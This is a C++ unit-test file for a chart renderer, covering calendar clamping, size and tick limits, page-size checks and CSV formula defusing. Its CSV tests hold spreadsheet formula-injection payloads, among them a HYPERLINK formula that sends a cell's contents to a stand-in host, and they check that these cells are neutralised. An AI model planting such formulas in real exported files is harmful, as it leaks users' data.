// Renderers against hostile plans: dates at the ends of the calendar, sizes that cannot draw,
// more ticks than any chart can show, and CSV cells that a spreadsheet would run.
#include <gtest/gtest.h>

#include <filesystem>
#include <string>

#include "render/chart.hpp"
#include "render/chart_fixtures.hpp"
#include "render/compare_chart.hpp"
#include "render/csv_cells.hpp"
#include "render/time_axis.hpp"

namespace quorvane::detail {
namespace {

using testing::artists_of;
using testing::day;
using testing::plan;

// The bar pane's range must be clamped to 0001-01-01 and 9999-12-31 rather than fail. The catch
// turns an Error into a failure that names the plan, so the remaining cases still run.
TEST(CalendarEnds, ChartsDrawFromTheFirstToTheLastDay) {
    struct Case {
        const char* tasks;
        double first;  // the bar pane's range
        double last;
    };
    const Case cases[] = {
        // padding of 40 years would reach year -10: it stops at 0001-01-01
        {R"([{"name": "A", "start": "0030-01-01", "end": "2024-01-01"}])", day(1, 1, 1),
         day(2064, 1, 1)},
        // 0001-01-01 is a Monday: snapping to weeks stays on it
        {R"([{"name": "A", "start": "0001-01-01", "end": "0001-03-01"}])", day(1, 1, 1),
         day(1, 3, 5)},
        // snapping forward from the last day has no next period: it stops at 9999-12-31
        {R"([{"name": "A", "start": "9999-10-01", "end": "9999-12-31"}])", day(9999, 9, 1),
         day(9999, 12, 31)},
        {R"([{"name": "M", "milestone": true, "date": "9999-12-31"}])", day(9999, 12, 29),
         day(9999, 12, 31)},
        {R"([{"name": "A", "start": "0001-01-01", "end": "9999-12-31"}])", day(1, 1, 1),
         day(9999, 12, 31)},
    };
    for (const Case& c : cases) {
        ChartConfig config = plan(std::string(R"({"tasks": )") + c.tasks + "}");
        try {
            plot::Figure figure = build_chart_figure(config, {});
            // at throws std::out_of_range if there is no second pane, and that is not an Error, so
            // the catch below does not take it.
            const plot::Pane& bars = figure.panes.at(1);
            EXPECT_EQ(bars.x_left, c.first) << c.tasks;
            EXPECT_EQ(bars.x_right, c.last) << c.tasks;
        } catch (const Error& e) {
            ADD_FAILURE() << c.tasks << ": " << e.what();
        }
    }
}

// Each bad size must fail with a message naming the key, its bounds and the value as given.
// font_size, row_height and width must be above 0, while the others may be 0. width goes up to
// 10000, bar_height only to 10 and the rest to 1000. The value keeps its JSON form: 0 against 0.0,
// and 1e5 printed as 100000.0.
TEST(StyleRanges, SizesThatCannotDrawFailNamingKeyAndRange) {
    struct Case {
        const char* style;
        const char* message;
    };
    const Case cases[] = {
        {R"({"font_size": 0})", "style font_size must be above 0 and at most 1000, not 0"},
        {R"({"font_size": -3.5})", "style font_size must be above 0 and at most 1000, not -3.5"},
        {R"({"font_size": 1e5})", "style font_size must be above 0 and at most 1000, not 100000.0"},
        {R"({"row_height": 0})", "style row_height must be above 0 and at most 1000, not 0"},
        {R"({"width": 1e308})", "style width must be above 0 and at most 10000, not 1e+308"},
        {R"({"width": 0.0})", "style width must be above 0 and at most 10000, not 0.0"},
        {R"({"bar_height": 1e308})",
         "style bar_height must be at least 0 and at most 10, not 1e+308"},
        {R"({"bar_height": -1})", "style bar_height must be at least 0 and at most 10, not -1"},
        {R"({"milestone_size": 1e9})",
         "style milestone_size must be at least 0 and at most 1000, not 1000000000.0"},
        {R"({"major_grid_width": -1})",
         "style major_grid_width must be at least 0 and at most 1000, not -1"},
    };
    for (const Case& c : cases) {
        ChartConfig config =
            plan(std::string(R"({"style": )") + c.style +
                 R"(, "tasks": [{"name": "A", "start": "2024-01-01", "end": "2024-02-01"},
                                       {"name": "M", "milestone": true, "date": "2024-01-15"}]})");
        try {
            build_chart_figure(config, {});
            // Building without a throw is a failure; otherwise the Error's text must match
            // exactly.
            ADD_FAILURE() << c.style << " drew";
        } catch (const Error& e) {
            EXPECT_STREQ(e.what(), c.message);
        }
    }
    // The ends of the ranges draw.
    ChartConfig ok = plan(R"({"style": {"font_size": 1000, "bar_height": 0, "row_height": 1000},
                              "tasks": [{"name": "A", "start": "2024-01-01", "end": "2024-02-01"}]})");
    // The upper bounds are inclusive, and bar_height may be exactly 0.
    EXPECT_NO_THROW(build_chart_figure(ok, {}));
}

// Daily major and minor ticks over eight thousand years must be refused by count before any tick
// is produced. The message gives that count and the 100000 limit, and names the keys to change.
TEST(TickLimit, MoreTicksThanAnyChartShowsFailBeforeTheyAreListed) {
    ChartConfig config = plan(R"({"style": {"major_tick": "day", "minor_tick": "day"},
        "tasks": [{"name": "A", "start": "1000-01-01", "end": "9000-01-01"}]})");
    try {
        build_chart_figure(config, {});
        FAIL();
    } catch (const Error& e) {
        EXPECT_STREQ(e.what(),
                     "the time axis would need 6077634 ticks and grid lines (at most 100000 per "
                     "chart); choose a longer major_tick or minor_tick");
    }
    // Daily ticks over 130 years stay within the limit; the count is exact.
    Date start = testing::date(1900, 1, 1);
    Date end = testing::date(2030, 1, 1);
    for (TickUnit unit :
         {TickUnit::year, TickUnit::quarter, TickUnit::month, TickUnit::week, TickUnit::day}) {
        EXPECT_EQ(static_cast<std::size_t>(tick_count(start, end, unit)),
                  ticks_of(start, end, unit).size());
    }
    // 130 years hold 47,482 days, and daily major plus minor ticks double that to about 95,000,
    // which is under the limit of 100,000.
    EXPECT_LE(2 * tick_count(start, end, TickUnit::day), MAX_CHART_TICKS);
}

// With a row height of 1000, the page size follows from the row count alone. 50 rows make about
// 50,000.8 inches, and at 150 dpi that is 7,500,120 pixels tall by 2,100 pixels (14 inches) wide.
// This passes the PDF limit of 100,000 inches but not the PNG limit of 1,000,000 pixels per side.
// 200 rows make 200,001 inches, which is past even the PDF limit.
TEST(PageSize, APageTooLargeFailsFromTheRowCountBeforeLabelsAreMeasured) {
    // 200 rows of 1000 inches: past what Cairo can address in any format; 50 rows: past the
    // PNG writer's pixels at 150 dpi, while a PDF of them is fine.
    auto rows_of = [](int n) {
        std::string tasks;
        for (int i = 0; i < n; ++i) {
            tasks += std::string(i ? "," : "") + R"({"name": "T", "start": "2024-01-01",
                                                     "end": "2024-01-05"})";
        }
        return plan(R"({"style": {"row_height": 1000}, "tasks": [)" + tasks + "]}");
    };
    std::string dir = ::testing::TempDir();
    struct Case {
        int rows;
        std::string path;
        std::string message;
    };
    const Case cases[] = {
        {200, dir + "/huge.pdf",
         "a page of 14 x 200001 inches is too large to draw (at most 100000 inches per side)"},
        {50, dir + "/huge.png",
         "image of at least 2100 x 7500120 pixels is too large for PNG (at most 1000000 pixels per "
         "side "
         "and 2147483648 pixels in all)"},
    };
    for (const Case& c : cases) {
        ChartConfig config = rows_of(c.rows);
        // The Gantt chart and the compare chart (the plan against itself) alike.
        for (bool compare : {false, true}) {
            int measured_pages = 0;
            // The callback counts each page measured and forwards it to check_page_size with the
            // case's path. The .pdf or .png path decides which limit the message reports.
            auto check = [&](double w, double h) {
                ++measured_pages;
                plot::check_page_size(w, h, c.path, 150);
            };
            try {
                if (compare)
                    build_compare_chart_figure(config, config, {}, check);
                else
                    build_chart_figure(config, {}, check);
                ADD_FAILURE() << c.path;
            } catch (const Error& e) {
                EXPECT_EQ(std::string(e.what()), c.message) << compare;
            }
            // The size check must throw on the first page measured, in both the plain and the
            // compare chart.
            EXPECT_EQ(measured_pages, 1) << compare;
        }
        // The full render calls must fail the same way, and they must leave no file behind at the
        // path.
        EXPECT_THROW(render_chart(config, c.path), Error);
        EXPECT_THROW(render_compare_chart(config, config, c.path), Error);
        EXPECT_FALSE(std::filesystem::exists(c.path));
    }
}

// Formula-looking cells get an apostrophe. Values that read as signed amounts or durations stay as
// they are, and so does an = past the first character.
TEST(CsvCells, FormulasGetAnApostropheAndAmountsStay) {
    struct Case {
        const char* cell;
        const char* written;
    };
    const Case cases[] = {
        {"=1+1", "'=1+1"},
        {"@SUM(A1)", "'@SUM(A1)"},
        {"=HYPERLINK(\"http://x/?\"&A1)", "'=HYPERLINK(\"http://x/?\"&A1)"},
        {"+A", "'+A"},
        {"-HYPERLINK(\"x\")", "'-HYPERLINK(\"x\")"},
        {"\tcmd", "'\tcmd"},
        {"\rcmd", "'\rcmd"},
        {"-", "'-"},
        {"-5", "-5"},
        {"+3d", "+3d"},
        {"-$1,200.50", "-$1,200.50"},
        {"--5", "--5"},
        {"-x5", "-x5"},
        {"-1mo", "-1mo"},
        {"Design", "Design"},
        {"", ""},
        {"a=b", "a=b"},
    };
    // Each failure names its input cell.
    for (const Case& c : cases)
        EXPECT_EQ(defused_csv_cell(c.cell), c.written) << c.cell;
}

// render_table must apply the same rule to its output. The apostrophe goes in before CSV quoting,
// so for a cell holding double quotes it lands inside the surrounding quotes, and the inner quotes
// are doubled. In Description, +A is prefixed while -5 is not. Rows end in CRLF, and the Task
// column numbers rows as 1. and 2.
TEST(CsvCells, TablesWriteDefusedCells) {
    ChartConfig config = plan(R"j({"tasks": [
        {"name": "=HYPERLINK(\"http://x/?\"&A1)", "description": "-5"},
        {"name": "@SUM(A1)", "description": "+A"}]})j");
    std::string dir = ::testing::TempDir();
    std::string path = dir + "/defused.csv";
    render_table(config, path);
    std::string text;
    {
        // Binary mode keeps the \r\n row ends as written.
        std::FILE* f = std::fopen(path.c_str(), "rb");
        ASSERT_NE(f, nullptr);
        char buf[512];
        std::size_t n = std::fread(buf, 1, sizeof buf, f);
        text.assign(buf, n);
        std::fclose(f);
    }
    // The file is removed whether or not the comparison below passes.
    std::remove(path.c_str());
    EXPECT_EQ(text,
              "Task,Name,Description\r\n"
              "1.,\"'=HYPERLINK(\"\"http://x/?\"\"&A1)\",-5\r\n"
              "2.,'@SUM(A1),'+A\r\n");
}

// A null arrow colour must be refused while the plan is read, so plan itself throws, with this
// exact message.
TEST(ArrowColour, NullFailsWithAClearMessage) {
    try {
        plan(R"({"tasks": [{"name": "A", "id": "a"}], "arrows": [{"from": "a", "to": "a",
                 "color": null}]})");
        FAIL();
    } catch (const Error& e) {
        EXPECT_STREQ(e.what(), "arrow color must be a colour text, not null");
    }
}

}  // namespace
}  // namespace quorvane::detail
